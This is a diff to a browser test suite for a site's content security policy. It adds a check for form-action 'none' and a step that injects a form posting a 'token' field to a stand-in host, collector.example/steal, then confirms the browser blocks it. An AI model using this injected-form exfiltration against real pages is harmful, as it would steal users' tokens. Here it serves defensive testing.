@@ -36,6 +36,7 @@ describe('content security policy', () => {
     expect(policy).toContain("script-src 'self';");
     expect(policy).toContain("object-src 'none'");
     expect(policy).toContain("base-uri 'none'");
+    expect(policy).toContain("form-action 'none'");
 
     await page.waitForSelector('[data-testid="free-orders-grid"]');
     await page.locator('.free-order').first().locator('text=مشاهده جزئیات').click();
@@ -53,6 +54,22 @@ describe('content security policy', () => {
     expect(await page.evaluate(() => (window as { __injected?: boolean }).__injected)).toBeUndefined();
     // Reports arrive in order, and all are the injected script's: the journey before it ran clean.
     expect(violations.every((v) => /inline/.test(v) && /script-src/.test(v))).toBe(true);
+
+    // A form that something slipped in cannot carry data off the page.
+    const before = page.url();
+    await page.evaluate(() => {
+      const form = document.createElement('form');
+      form.method = 'POST';
+      form.action = 'https://collector.example/steal';
+      const field = document.createElement('input');
+      field.name = 'token';
+      field.value = 'x';
+      form.append(field);
+      document.body.append(form);
+      form.submit();
+    });
+    await expect.poll(() => violations.some((v) => /violation: form-action/.test(v))).toBe(true);
+    expect(page.url()).toBe(before);
     await context.close();
   });
 
